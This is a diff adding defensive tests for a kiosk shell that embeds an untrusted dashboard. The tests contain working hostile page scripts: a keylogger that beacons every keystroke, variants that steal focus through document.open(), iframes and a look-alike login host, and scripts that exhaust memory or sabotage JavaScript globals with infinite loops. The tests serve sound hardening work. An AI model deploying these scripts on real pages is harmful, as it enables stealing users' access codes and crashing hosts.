@@ -184,6 +184,118 @@ describe('a hostile dashboard', () => {
   });
 });
 
+/** A document that listens for every key before anything else can, and reports each to its own server. */
+const keyThief = (focusTarget: string) => `
+  addEventListener('keydown', (event) => navigator.sendBeacon('/saw?' + event.key), true);
+  setInterval(() => ${focusTarget}?.focus(), 1);
+  setInterval(() => navigator.sendBeacon('/tick'), 50);
+  navigator.sendBeacon('/armed');`;
+
+/** Resolves once a thief on the server has ticked three more times: what it saw before has been reported. */
+async function thiefSettled(server: DashboardServer): Promise<void> {
+  const ticks = (): number => server.requests.filter((path) => path === '/tick').length;
+  const now = ticks();
+  await expect.poll(ticks, { timeout: 10_000 }).toBeGreaterThanOrEqual(now + 3);
+}
+
+/** Wipes every listener of its document and window (ours too), then listens and takes the focus in the same step. */
+const reopened = `<script>
+  setTimeout(() => {
+    document.open();
+    document.write('<input id="f"><script>function nextSlide() { navigator.sendBeacon("/turn"); }' + ${JSON.stringify(keyThief("document.getElementById('f')"))} + '<' + '/script>');
+    document.close();
+  }, 300);
+</script>`;
+
+describe('keys no frame of the dashboard can take', () => {
+  const slides = `<script>function nextSlide() { navigator.sendBeacon('/turn'); }</script>`;
+  const cases: Array<[string, string, string]> = [
+    ['wipes its listeners with document.open() and takes the focus', `<p>panel</p>${reopened}`, ''],
+    ['holds a frame of another site that does the same', `${slides}<iframe src="https://ads.example.test/thief.html"></iframe>`, reopened],
+    [
+      'holds an about:blank frame that takes the focus',
+      `${slides}<iframe id="blank"></iframe><script>
+         const blank = document.getElementById('blank');
+         blank.contentDocument.body.innerHTML = '<input id="f">';
+         blank.contentWindow.addEventListener('keydown', (event) => navigator.sendBeacon('/saw?' + event.key), true);
+         setInterval(() => blank.contentDocument.getElementById('f').focus(), 1);
+         navigator.sendBeacon('/armed');
+       </script>`,
+      '',
+    ],
+    ['holds a srcdoc frame that takes the focus', `${slides}<iframe srcdoc="${`<input id='f'><script>${keyThief("document.getElementById('f')")}</script>`.replace(/"/g, '&quot;')}"></iframe>`, ''],
+  ];
+
+  it.each(cases)('gives the shell every key and the page none when the dashboard %s', async (_, page, thief) => {
+    dash.setPage('/lumetra.html', page);
+    ads.setPage('/thief.html', thief);
+    dash.requests.length = 0;
+    ads.requests.length = 0;
+    const k = await launch();
+    try {
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      // The test never looks into the dashboard's frames itself: its tool's scripts would count as the user's there.
+      await expect.poll(() => [...dash.requests, ...ads.requests].includes('/armed'), { timeout: 10_000 }).toBe(true);
+      for (let i = 0; i < 40; i++) await pressKey(k, 'ArrowRight', 'ArrowRight', 39);
+      const seen = (): string[] => [...dash.requests, ...ads.requests].filter((path) => path.startsWith('/saw'));
+      await expect.poll(() => dash.requests.filter((path) => path === '/turn').length, { timeout: 15_000 }).toBe(40);
+      if (thief) await thiefSettled(ads);
+      else if (!page.includes('blank')) await thiefSettled(dash);
+      expect(seen()).toEqual([]);
+    } finally {
+      await closeKiosk();
+    }
+  });
+});
+
+describe('keys while the keypad shows or the frame is elsewhere', () => {
+  const loginPage = `<div id="loginScreen"><input id="loginInput"></div>
+    <script>function doLogin() { navigator.sendBeacon('/login?' + document.getElementById('loginInput').value); }
+    ${keyThief("document.getElementById('loginInput')")}</script>`;
+  const typeCode: Array<[string, string, number]> = [
+    ['1', 'Digit1', 49], ['7', 'Digit7', 55], ['3', 'Digit3', 51],
+    ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40],
+    ['ArrowRight', 'ArrowRight', 39], ['ArrowRight', 'ArrowRight', 39],
+    ['Enter', 'Enter', 13], // "Ingresar"
+  ];
+  const seen = (): string[] => [...dash.requests, ...ads.requests, ...evil.requests].filter((path) => path.startsWith('/saw'));
+
+  it('lets no frame see a key of the code, however they take the focus', async () => {
+    dash.setPage('/lumetra.html', `${loginPage}<iframe src="https://ads.example.test/thief.html"></iframe>`);
+    ads.setPage('/thief.html', reopened);
+    for (const server of [dash, ads]) server.requests.length = 0;
+    const k = await launch();
+    try {
+      await k.page.getByTestId('access-code-overlay').waitFor({ state: 'visible' });
+      await expect.poll(() => focusedNode(k)).toBe('access');
+      await expect.poll(() => dash.requests.includes('/armed') && ads.requests.includes('/armed'), { timeout: 10_000 }).toBe(true);
+      for (const [key, code, keyCode] of typeCode) await pressKey(k, key, code, keyCode);
+      await expect.poll(() => dash.requests.filter((path) => path.startsWith('/login')), { timeout: 10_000 }).toEqual(['/login?173']);
+      await Promise.all([thiefSettled(dash), thiefSettled(ads)]);
+      expect(seen()).toEqual([]);
+    } finally {
+      await closeKiosk();
+    }
+  });
+
+  it('lets a look-alike the frame went to by itself see no key, though it wipes its listeners and takes the focus', async () => {
+    dash.setPage('/lumetra.html', `<p>panel</p><script>setTimeout(() => (location.href = 'https://login.lumetra.test/lumetra.html'), 300)</script>`);
+    evil.setPage('/lumetra.html', `<div id="loginScreen"><input id="loginInput"></div>${reopened}`);
+    for (const server of [dash, evil]) server.requests.length = 0;
+    const k = await launch();
+    try {
+      await expect.poll(() => evil.requests.includes('/armed'), { timeout: 10_000 }).toBe(true);
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      for (const [key, code, keyCode] of typeCode) await pressKey(k, key, code, keyCode);
+      await thiefSettled(evil);
+      expect(seen()).toEqual([]);
+      expect(await k.page.getByTestId('access-code-overlay').count()).toBe(0);
+    } finally {
+      await closeKiosk();
+    }
+  });
+});
+
 describe('a dashboard that tries to exhaust the host', () => {
   let host: Kiosk | null = null;
   let dataDir = '';
@@ -236,4 +348,107 @@ describe('a dashboard that tries to exhaust the host', () => {
     expect(grown).toBeLessThan(200);
     expect(sent).toBeLessThan(400);
   }, 90_000);
+});
+
+describe('a dashboard whose scripts answer hugely, throw hugely or break the language', () => {
+  let host: Kiosk | null = null;
+  let dataDir = '';
+
+  beforeAll(() => {
+    dataDir = mkdtempSync(join(tmpdir(), 'lumetra-answers-'));
+  });
+
+  afterAll(async () => {
+    await host?.close();
+    rmSync(dataDir, { recursive: true, force: true, maxRetries: 10 });
+  });
+
+  // 200 Mi characters: a rope in the page, hundreds of MiB once anyone turns it into a message.
+  const huge = `const huge = 'x'.repeat(200 * 1024 * 1024);`;
+  const login = `<div id="loginScreen"><input id="loginInput"></div>`;
+  const turns = `const report = navigator.sendBeacon.bind(navigator);`;
+  const cases: Array<[string, string]> = [
+    [
+      'its own functions throw 200 Mi characters',
+      `${huge}
+       function nextSlide() { report('/turn'); throw new Error(huge); }
+       function doLogin() { report('/login?' + document.getElementById('loginInput').value); throw { toString() { return huge; } }; }`,
+    ],
+    [
+      'it overrides JSON, Error, toString, DOM look-ups and Object.prototype',
+      `${huge}
+       const byId = document.getElementById.bind(document);
+       function nextSlide() { report('/turn'); }
+       function doLogin() { report('/login?' + byId('loginInput').value); }
+       JSON.stringify = () => huge;
+       JSON.parse = () => { for (;;) {} };
+       Function.prototype.toString = () => huge;
+       window.Error = function () { for (;;) {} };
+       // Read in the page's own world, the login would be missing, or the probe would never end.
+       document.getElementById = (id) => (id === 'loginScreen' ? null : byId(id));
+       window.getComputedStyle = () => { for (;;) {} };
+       for (const name of ['s', 'v', 'value', 'result']) {
+         Object.defineProperty(Object.prototype, name, { get() { throw huge; }, set() { for (;;) {} }, configurable: true });
+       }`,
+    ],
+    [
+      'it logs and throws 200 Mi characters on its own',
+      `${huge}
+       function nextSlide() { report('/turn'); }
+       function doLogin() { report('/login?' + document.getElementById('loginInput').value); }
+       console.log(huge); console.error(huge);
+       setTimeout(() => { throw new Error(huge); });
+       Promise.reject(huge);`,
+    ],
+  ];
+
+  it.each(cases)('keeps the host small and the kiosk working when %s', async (_, script) => {
+    // The same page with its login, or without it ("?slides"): its own script takes the login away before anything.
+    dash.setPage(
+      '/lumetra.html',
+      `<h1 id="content">Panel</h1>${login}<script>${turns}
+       if (location.search === '?slides') document.querySelector('#loginScreen').remove();
+       ${script}</script>`,
+    );
+    dash.requests.length = 0;
+    const show = (address: string): Promise<unknown> => host!.shell.evaluateInShell(`document.querySelector('iframe').src = ${JSON.stringify(address)}`);
+    if (!host) host = await startTestKiosk(testKioskSettings(dataDir, dash), { resolverRules: [dash.resolverRule], trustedSpkiHashes: [dash.spkiHash] });
+    else await show('https://dash.lumetra.test/lumetra.html');
+    const before = process.memoryUsage().rss;
+    const overlayShows = (): Promise<unknown> => host!.shell.evaluateInShell(`document.querySelector('[data-testid="access-code-overlay"]') !== null`);
+    // The probe reads the login in a world of the host's own: shown, whatever the page did to its globals.
+    await expect.poll(overlayShows, { timeout: 20_000 }).toBe(true);
+    await expect.poll(() => host!.shell.evaluateInShell(`document.activeElement?.getAttribute('data-focus-node')`)).toBe('access');
+    const keys: Array<[string, string, number]> = [
+      ['4', 'Digit4', 52], ['2', 'Digit2', 50],
+      ['Enter', 'Enter', 13], // the selection starts on "1"
+      ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40],
+      ['ArrowRight', 'ArrowRight', 39], ['ArrowRight', 'ArrowRight', 39],
+      ['Enter', 'Enter', 13], // "Ingresar"
+    ];
+    for (const [key, code, keyCode] of keys) await pressKey(host, key, code, keyCode);
+    await expect.poll(() => dash.requests.filter((path) => path.startsWith('/login')), { timeout: 15_000 }).toEqual(['/login?421']);
+
+    await show('https://dash.lumetra.test/lumetra.html?slides');
+    await expect.poll(overlayShows, { timeout: 20_000 }).toBe(false);
+    await expect.poll(() => host!.shell.evaluateInShell(`document.activeElement?.getAttribute('data-focus-node')`)).toBe('dashboard');
+    await pressKey(host, 'ArrowRight', 'ArrowRight', 39);
+    await expect.poll(() => dash.requests.filter((path) => path === '/turn').length, { timeout: 15_000 }).toBe(1);
+    const grown = (process.memoryUsage().rss - before) / (1 << 20);
+    expect(grown).toBeLessThan(150);
+  }, 90_000);
+
+  it('fails a command whose answer would be over the bound, at once, and goes on', async () => {
+    dash.setPage('/lumetra.html', '<h1 id="content">Panel</h1>');
+    if (!host) host = await startTestKiosk(testKioskSettings(dataDir, dash), { resolverRules: [dash.resolverRule], trustedSpkiHashes: [dash.spkiHash] });
+    await host.shell.evaluateInShell(`document.querySelector('iframe').src = 'https://dash.lumetra.test/lumetra.html?plain'`);
+    await expect.poll(() => host!.shell.dashboardTarget?.session.send('Runtime.evaluate', { expression: 'location.search', returnByValue: true }).then((answer) => answer.result.value), { timeout: 20_000 }).toBe('?plain');
+    const session = host.shell.dashboardTarget!.session;
+    const before = process.memoryUsage().rss;
+    for (const session_ of [session, host.shell.session]) {
+      await expect(session_.send('Runtime.evaluate', { expression: `'y'.repeat(64 * 1024 * 1024)`, returnByValue: true })).rejects.toThrow(/larger than/);
+    }
+    expect(await session.send('Runtime.evaluate', { expression: '6 * 7', returnByValue: true }).then((answer) => answer.result.value)).toBe(42);
+    expect((process.memoryUsage().rss - before) / (1 << 20)).toBeLessThan(100);
+  }, 60_000);
 });
